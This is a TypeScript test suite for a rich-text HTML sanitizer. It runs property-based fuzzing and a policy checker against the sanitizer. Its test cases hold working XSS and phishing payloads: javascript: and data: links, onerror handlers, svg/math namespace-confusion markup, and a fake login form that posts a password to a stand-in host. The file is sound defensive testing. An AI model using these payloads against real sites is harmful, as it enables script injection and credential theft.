import fc from "fast-check";
import { JSDOM } from "jsdom";
import { describe, expect, it } from "vitest";
import { createSanitizer, PICTURE_RULE } from "./richText";

/**
 * With its default options jsdom runs no scripts, so the handlers and script elements in the
 * samples are only inspected, never executed.
 */
const { window } = new JSDOM("");
const sanitize = createSanitizer(window);

/**
 * A second list, kept apart from the sanitizer: if the policy is widened, a newly allowed tag is
 * reported as a finding until it is added here too.
 */
const ALLOWED = new Set(
  (
    "a abbr b big blockquote br caption center code col colgroup dd del div dl dt em figcaption figure font " +
    "h1 h2 h3 h4 h5 h6 hr i img ins li mark ol p pre q s section small span strike strong sub sup table tbody " +
    "td tfoot th thead tr u ul"
  ).split(" "),
);

/** Everything in sanitized HTML that the policy forbids, as readable findings. */
function violations(html: string): string[] {
  // Parsing the output again judges the elements a parser would really build, which a text search
  // could miss in broken markup.
  const body = window.document.createElement("div");
  body.innerHTML = html;
  const found: string[] = [];
  for (const el of Array.from(body.querySelectorAll("*"))) {
    const tag = el.localName;
    // The namespace matters because an `a` inside an svg has the same local name as an HTML link;
    // the tag list alone would let it pass.
    if (!ALLOWED.has(tag) || el.namespaceURI !== "http://www.w3.org/1999/xhtml") found.push(`<${tag}>`);
    for (const { name, value } of Array.from(el.attributes)) {
      if (name.startsWith("on")) found.push(`${tag}[${name}]`);
      if (["class", "id", "srcset", "action", "formaction", "xlink:href"].includes(name))
        found.push(`${tag}[${name}]`);
      if (name === "style" && !(tag === "img" && value === PICTURE_RULE)) found.push(`${tag}[style]`);
      // An address needs an explicit http or https scheme, so in-app paths such as "/pages/my/my"
      // count as findings as well as javascript: links.
      if (name === "href" && !/^https?:\/\//i.test(value)) found.push(`href=${value}`);
      // Pictures are judged less strictly than links: a source without a scheme, such as "x",
      // passes, while "data:x" is reported.
      if (name === "src" && /^\s*[a-z][a-z0-9+.-]*:/i.test(value) && !/^https?:/i.test(value))
        found.push(`src=${value}`);
    }
    // Anchors without an address are skipped, since a link whose `href` was removed may stay as
    // plain text and opens nothing.
    if (tag === "a" && el.hasAttribute("href")) {
      if (el.getAttribute("target") !== "_blank") found.push("link opens in the app");
      if (el.getAttribute("rel") !== "noopener noreferrer") found.push("link reaches its opener");
    }
  }
  return found;
}

describe("rich-text policy against attacks", () => {
  it.each([
    [
      "a fake sign-in form that posts the password off-site",
      '<form action="https://evil.test/steal" method="post"><p>请重新登录</p>' +
        '<input name="password" type="password"><textarea>x</textarea><select><option>1</option></select>' +
        '<button formaction="https://evil.test/b">登录</button></form><p>正文</p>',
      ["正文"],
      ["请重新登录", "登录", "password"],
    ],
    [
      "a notice that covers the screen and its own close button",
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="notice-mask" id="app">假页面</div>',
      ["假页面"],
      ["position", "z-index", "notice-mask"],
    ],
    [
      "a style sheet that hides the app's controls",
      "<style>.notice-close{display:none!important}</style><p>公告</p>",
      ["公告"],
      ["notice-close", "display"],
    ],
    [
      "script, frames and embedded objects",
      '<script>steal()</script><iframe src="https://evil.test"></iframe><object data="x.swf"></object>' +
        '<embed src="x.swf"><noscript><p>n</p></noscript><template><p>t</p></template>ok',
      ["ok"],
      ["steal", "evil.test", "swf"],
    ],
    [
      "javascript:, data: and other links",
      '<a href="javascript:steal()">1</a><a href=" JaVaScRiPt:steal()">2</a><a href="jav&#x09;ascript:steal()">3</a>' +
        '<a href="data:text/html,<script>steal()</script>">4</a><a href="vbscript:x">5</a>' +
        '<a href="/pages/my/my">6</a><a href="#/pages/homes/item">7</a>',
      ["1", "2", "3", "4", "5", "6", "7"],
      ["javascript", "data:", "vbscript", "/pages/"],
    ],
    [
      "pictures with handlers, source sets and other schemes",
      '<img src="https://cdn.test/a.png" srcset="https://evil.test/b.png 2x" onerror="steal()" onload="steal()">' +
        '<img src="data:image/svg+xml,<svg onload=steal()>"><img src="javascript:steal()"><img>' +
        '<picture><source srcset="https://evil.test/c.png"></picture>',
      ['src="https://cdn.test/a.png"'],
      ["srcset", "steal", "data:", "evil.test"],
    ],
    [
      "svg and math namespace tricks",
      '<svg><a xlink:href="javascript:steal()"><text>s</text></a><script>steal()</script></svg>' +
        '<svg onload="steal()"><foreignObject><form></form></foreignObject></svg>' +
        "<math><mtext><table><mglyph><style><img src=x onerror=steal()></style></mglyph></table></mtext></math>" +
        '<svg></p><style><a id="</style><img src=1 onerror=steal()>">',
      [],
      ["steal", "svg", "math", "<form"],
    ],
    [
      "a base address and a refresh that move the app's window",
      '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test">' +
        '<link rel="stylesheet" href="https://evil.test/x.css"><p>留下</p>',
      ["留下"],
      ["evil.test", "refresh", "<base", "<meta", "<link"],
    ],
  ])("%s", (_name, html, kept, gone) => {
    const out = sanitize(html);
    expect(violations(out)).toEqual([]);
    // An empty `kept` list, as in the svg and math case, asserts nothing here; that case rests on
    // the other two checks.
    for (const text of kept) expect(out).toContain(text);
    // Both sides are lowered, so "JaVaScRiPt:" left in the output would still match "javascript".
    for (const text of gone) expect(out.toLowerCase()).not.toContain(text.toLowerCase());
  });

  // The sample brings its own `target` and `rel`, which shows that the policy overwrites these
  // values rather than filling them in only when absent.
  it("an http(s) link opens outside the app and never reaches back to it", () => {
    expect(sanitize('<a href="https://club.test/x" target="_self" rel="opener">看看</a>')).toBe(
      '<a href="https://club.test/x" target="_blank" rel="noopener noreferrer">看看</a>',
    );
  });

  // The third row appends one declaration to the allowed rule, so a mere prefix match would fail;
  // the fourth puts the right rule on the wrong element.
  it.each([
    [`<img style="${PICTURE_RULE}" src="https://cdn.test/a.png">`, true],
    [`<img style="width: 100%; height: auto;" src="https://cdn.test/a.png">`, true],
    [`<img style="${PICTURE_RULE};position:fixed" src="https://cdn.test/a.png">`, false],
    [`<p style="${PICTURE_RULE}">p</p>`, false],
  ])("the app's own picture rule is the one style that stays: %s", (html, stays) => {
    expect(sanitize(html).includes("style=")).toBe(stays);
  });

  it.each([
    ['<img src="https://cdn.test/a.png">', '<img src="https://cdn.test/a.png" alt="">'],
    ['<img alt="瓶身" src="https://cdn.test/a.png">', '<img alt="瓶身" src="https://cdn.test/a.png">'],
    ['<img alt="" src="https://cdn.test/a.png">', '<img alt="" src="https://cdn.test/a.png">'],
  ])("a picture keeps the text it is given, or is marked as decoration: %s", (html, out) => {
    expect(sanitize(html)).toBe(out);
  });

  // The sample spells out `tbody` because an HTML parser inserts it into a table that lacks it,
  // and the exact comparison would then fail.
  it("keeps ordinary text structure as it is", () => {
    const html =
      '<h2>标题</h2><p><b>粗</b> <em>斜</em><br></p><ul><li>一</li></ul><table><tbody><tr><td colspan="2">格</td></tr></tbody></table>';
    expect(sanitize(html)).toBe(html);
  });

  it("leaves nothing the policy forbids, whatever the markup", () => {
    // Unclosed tags, lone quotes and comment or CDATA marks are included so that joined pieces can
    // swallow or split one another, as when "<!--" hides a later "</style>".
    const piece = fc.constantFrom(
      "<p>",
      "</p>",
      "<a href='javascript:x()'>",
      "<a href=https://a.test/>",
      "</a>",
      "<img src=x onerror=y()>",
      "<img src='data:x'>",
      '<div style="position:fixed">',
      "</div>",
      "<form>",
      "<input>",
      "<svg>",
      "<math>",
      "<style>",
      "</style>",
      "<!--",
      "-->",
      "<![CDATA[",
      "]]>",
      '"',
      "'",
      "<",
      ">",
      "=",
      " ",
      "文",
      "<table>",
      "<td>",
      "<noscript>",
      "<template>",
      "<base href=https://e.test>",
    );
    // On a failure fast-check shrinks the array of pieces, so the reported counterexample is
    // usually far shorter than the 30 pieces allowed.
    fc.assert(
      fc.property(fc.array(piece, { maxLength: 30 }), (pieces) => {
        const out = sanitize(pieces.join(""));
        expect(violations(out)).toEqual([]);
        // What is clean stays clean: a second pass (as after the picture rewrite) finds nothing to add.
        expect(violations(sanitize(out))).toEqual([]);
      }),
      { numRuns: 200 },
    );
  });
});
